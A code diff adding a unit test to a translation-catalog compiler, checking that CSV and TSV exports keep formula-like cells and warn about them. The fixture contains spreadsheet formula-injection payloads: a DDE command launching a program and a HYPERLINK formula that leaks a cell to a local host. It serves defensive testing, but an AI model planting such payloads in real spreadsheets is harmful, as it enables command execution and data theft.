@@ -188,6 +188,34 @@ files,,,,{{n}} ファイル
               fmt::format("# {}\nkey\tcomment\ten\na\t\t\"x, \"\"y\"\"\tz\"\n", kHeader));
 }
 
+// A table's readers are programs, so a cell that a spreadsheet would run as a formula is written as it is, and the
+// person who opens the file in one is told, once per message and language, whether its text or its comment is such a
+// cell.
+TEST(Tables, KeepCellsThatSpreadsheetsRunAsFormulasAndSaySo) {
+    const auto catalog = catalog_of(SourceFormat::Fluent, {{"en", R"(# =cmd|' /C calc'!A0
+link = =HYPERLINK("http://127.0.0.1/?leak="&A1,"Click")
+plain = Price
+less = -5 apples
+)"},
+                                                           {"de", "link = Link\nplain = @Preis\n"}});
+    for (const TargetFormat format : {TargetFormat::Csv, TargetFormat::Tsv}) {
+        const Compiled result = compile(catalog, format);
+        const char tab = format == TargetFormat::Tsv ? '\t' : ',';
+        const std::string file = result.files.at(0).contents;
+        EXPECT_THAT(file, HasSubstr(fmt::format("plain{0}{0}Price{0}@Preis\n", tab)));
+        EXPECT_THAT(file, HasSubstr("\"=HYPERLINK(\"\"http://127.0.0.1/?leak=\"\"&A1,\"\"Click\"\")\""));
+        const std::string label = format == TargetFormat::Tsv ? "TSV (.tsv)" : "CSV (.csv)";
+        EXPECT_THAT(result.warnings(WarningCode::FormulaCell, "en"),
+                    ElementsAre(fmt::format("the comment of 'link' begins with '=': a spreadsheet that opens this {} "
+                                            "file runs it as a formula",
+                                            label),
+                                fmt::format("the text of 'less' begins with '-': a spreadsheet that opens this {} "
+                                            "file runs it as a formula",
+                                            label)));
+        EXPECT_THAT(result.warnings(WarningCode::FormulaCell, "de"), testing::SizeIs(1));
+    }
+}
+
 TEST(Tables, AfterEachEditGiveWhatAWholeBuildGivesHoweverManyPiecesTheRowsTake) {
     // Some megabytes, so that the rows lie in several pieces, of which an edit prints one anew and shares the rest.
     const auto catalog_with = [](std::size_t edited) {
